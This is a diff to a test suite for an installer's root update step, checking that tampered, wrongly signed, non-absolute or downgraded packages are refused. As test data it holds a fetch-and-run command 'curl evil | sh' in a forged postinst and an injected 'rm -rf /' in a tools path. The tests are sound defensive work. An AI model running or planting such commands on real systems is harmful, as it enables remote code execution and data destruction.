@@ -15,10 +15,14 @@ const pem = publisher.publicKey.export({ type: 'spki', format: 'pem' }).toString
 const base = mkdtempSync(path.join(tmpdir(), 'nolva-root-install-'));
 afterAll(() => rmSync(base, { recursive: true, force: true }));
 
-const PACKAGE = Buffer.from('!<arch>\ndebian-binary 2.0\ncontrol: postinst: echo the published script\n');
+const packageOf = (version: string, script = 'echo the published script') =>
+  Buffer.from(`!<arch>\ndebian-binary 2.0\nVersion: ${version}\npostinst: ${script}\n`);
+const PACKAGE = packageOf('1.2.0');
 const digestOf = (bytes: Buffer) => createHash('sha512').update(bytes).digest('base64');
-const feedNaming = (sha512: string) =>
-  Buffer.from(`version: 1.2.0\nfiles:\n  - url: nolva-till_1.2.0_amd64.deb\n    sha512: ${sha512}\n    size: 64\n`);
+const feedNaming = (sha512: string, version = '1.2.0') =>
+  Buffer.from(
+    `version: ${version}\nfiles:\n  - url: nolva-till_${version}_amd64.deb\n    sha512: ${sha512}\n    size: 64\n`,
+  );
 
 interface Case {
   /** The package left in the user's folder. */
@@ -29,6 +33,8 @@ interface Case {
   signer?: 'publisher' | 'stranger' | 'none';
   /** The program's arguments, the package's path first unless said. */
   args?: (deb: string) => string[];
+  /** The version of the till installed now. */
+  installed?: string;
 }
 
 let n = 0;
@@ -39,10 +45,21 @@ function install(c: Case) {
   const work = path.join(at, 'var-tmp');
   for (const d of [home, work]) spawnSync('mkdir', ['-p', d]);
   const record = path.join(at, 'installed');
-  const tool = path.join(at, 'apt-get');
-  writeFileSync(tool, `#!/bin/sh\necho "$* $(sha512sum "$3" | cut -d ' ' -f 1)" >> "${record}"\n`, { mode: 0o755 });
+  // Stand-ins of the package tools: apt-get records what it was handed, dpkg-deb reads a package's version,
+  // dpkg-query says the one installed, dpkg compares two.
+  const tools = path.join(at, 'bin');
+  spawnSync('mkdir', ['-p', tools]);
+  const tool = (name: string, body: string) =>
+    writeFileSync(path.join(tools, name), `#!/bin/sh\n${body}\n`, { mode: 0o755 });
+  tool('apt-get', `echo "$* $(sha512sum "$3" | cut -d ' ' -f 1)" >> "${record}"`);
+  tool('dpkg-deb', `sed -n 's/^Version: //p' "$2"`);
+  tool('dpkg-query', `echo '${c.installed ?? '1.1.0'}'`);
+  tool(
+    'dpkg',
+    `[ "$1 $3" = "--compare-versions gt" ] && [ "$2" != "$4" ] && [ "$(printf '%s\\n%s\\n' "$2" "$4" | sort -V | tail -n 1)" = "$2" ]`,
+  );
   const program = path.join(at, 'install-update');
-  writeFileSync(program, rootInstallProgram({ publicKeyPem: pem, aptGet: tool, workDir: work }), { mode: 0o755 });
+  writeFileSync(program, rootInstallProgram({ publicKeyPem: pem, tools, workDir: work }), { mode: 0o755 });
 
   const deb = path.join(home, 'nolva-till_1.2.0_amd64.deb');
   const bytes = c.deb ?? PACKAGE;
@@ -76,7 +93,8 @@ describe("the update's root step", () => {
     expect(r.leftBehind).toBe('');
   });
 
-  const changed = Buffer.from(PACKAGE.toString().replace('the published script', 'curl evil | sh'));
+  const changed = packageOf('1.2.0', 'curl evil | sh');
+  const older = packageOf('1.0.0');
   it.each<[string, Case, RegExp]>([
     [
       "a feed naming the caller's package, signed by a key other than the package's",
@@ -100,6 +118,12 @@ describe("the update's root step", () => {
       /nothing else/,
     ],
     ['a path that is not absolute', { args: () => ['nolva-till_1.2.0_amd64.deb'] }, /full path/],
+    [
+      'a genuine older release, signed in its day',
+      { deb: older, feed: feedNaming(digestOf(older), '1.0.0') },
+      /not newer/,
+    ],
+    ['the very version installed', { installed: '1.2.0' }, /not newer/],
   ])('installs nothing for %s', (_name, c, why) => {
     const r = install(c);
     expect(r.status).not.toBe(0);
@@ -117,7 +141,7 @@ describe("the update's root step", () => {
 
   it('refuses to be written with a key or tool that is not plain', () => {
     expect(() => rootInstallProgram({ publicKeyPem: 'not a key' })).toThrow(/PEM/);
-    expect(() => rootInstallProgram({ publicKeyPem: pem, aptGet: 'apt-get; rm -rf /' })).toThrow(/plain/);
+    expect(() => rootInstallProgram({ publicKeyPem: pem, tools: '/usr/bin; rm -rf /' })).toThrow(/plain/);
   });
 });
 
